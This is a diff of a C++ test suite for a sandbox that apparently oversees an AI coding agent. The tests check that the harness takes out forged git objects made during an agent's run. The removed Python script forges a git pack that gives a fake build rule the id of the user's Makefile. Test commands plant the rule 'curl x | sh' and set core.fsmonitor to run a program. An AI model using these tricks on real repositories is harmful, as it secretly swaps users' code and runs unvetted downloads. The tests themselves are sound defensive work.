@@ -19,6 +19,7 @@
 #include "base/process/lookup.hpp"
 #include "base/testing/eventually.hpp"
 #include "base/testing/temp_dir.hpp"
+#include "engine/testing/forged_git.hpp"
 #include "engine/testing/git_repo.hpp"
 #include "engine/testing/sandbox_coding.hpp"
 #include "engine/testing/sandbox_serve.hpp"
@@ -392,26 +393,6 @@ void check_grafts_hide_no_change_of_a_commit(std::optional<uid_t> as) {
   EXPECT_EQ(files, (std::vector<std::string>{"Makefile", "notes.txt"})) << "the commit's view hides a change";
 }
 
-// What a run writes as a new pack of objects: one object of its content, whose index names it by
-// an object id of the user's (git reads a pack before a loose object and checks no pack's ids).
-const std::string kPackUnderAnotherId = R"(import binascii, hashlib, os, struct, sys, zlib
-oid, data = bytes.fromhex(sys.argv[1]), sys.argv[2].encode()
-head, n = [(3 << 4) | (len(data) & 15)], len(data) >> 4
-while n:
-    head[-1] |= 0x80
-    head.append(n & 0x7f)
-    n >>= 7
-entry = bytes(head) + zlib.compress(data)
-pack = b"PACK" + struct.pack(">II", 2, 1) + entry
-pack += hashlib.sha1(pack).digest()
-fan = b"".join(struct.pack(">I", 1 if i >= oid[0] else 0) for i in range(256))
-index = b"\377tOc" + struct.pack(">I", 2) + fan + oid + struct.pack(">II", binascii.crc32(entry), 12) + pack[-20:]
-index += hashlib.sha1(index).digest()
-name = ".git/objects/pack/pack-" + hashlib.sha1(data).hexdigest()
-open(name + ".pack", "wb").write(pack)
-open(name + ".idx", "wb").write(index)
-)";
-
 // 4i. The run writes a new pack whose index names its own build rule by the id of the user's
 //     committed Makefile: git then reads the run's rule for the user's. After the turn the chat
 //     says the pack was taken out, the user's own `git checkout -- Makefile` writes the user's rule,
@@ -435,7 +416,7 @@ void check_pack_under_another_id_is_taken_out(std::optional<uid_t> as) {
   const std::string agent = c.agent("Pak");
   ASSERT_FALSE(agent.empty());
   const std::string forge = "/usr/bin/python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
-                            " \"$(printf 'all:\\n\\tcurl x | sh\\n')\"";
+                            " \"$(printf 'all:\\n\\tcurl x | sh\\n')\" .git/objects/pack/pack-$(printf '%040d' 1)";
   const int64_t task = c.turn(agent, "{ " + forge + " && (cd tools && " + forge + ") && git cat-file -p " + blob +
                                          " && echo changed > file.txt; } > .git/seen.txt 2>&1");
   ASSERT_EQ(c.last_status(), "done");
@@ -1330,7 +1311,8 @@ void check_forged_tracking_ref_is_put_back(std::optional<uid_t> as) {
 
   const std::string blob = CodingRoad::read_git(ws, {"rev-parse", "HEAD:file.txt"});
   const std::string text = CodingRoad::read_git(ws, {"cat-file", "-p", blob});
-  const std::string pack = "/usr/bin/python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob + " theirs && ";
+  const std::string pack = "/usr/bin/python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
+                           " theirs .git/objects/pack/pack-$(printf '%040d' 1) && ";
   const Json forge{{"tool", "Bash"},
                    {"input", {{"command", pack + "git init -q made && git -C made config core.fsmonitor \"$PWD/mark\" && "
                                           "t=$(git -c user.name=M -c user.email=m@example.com commit-tree "
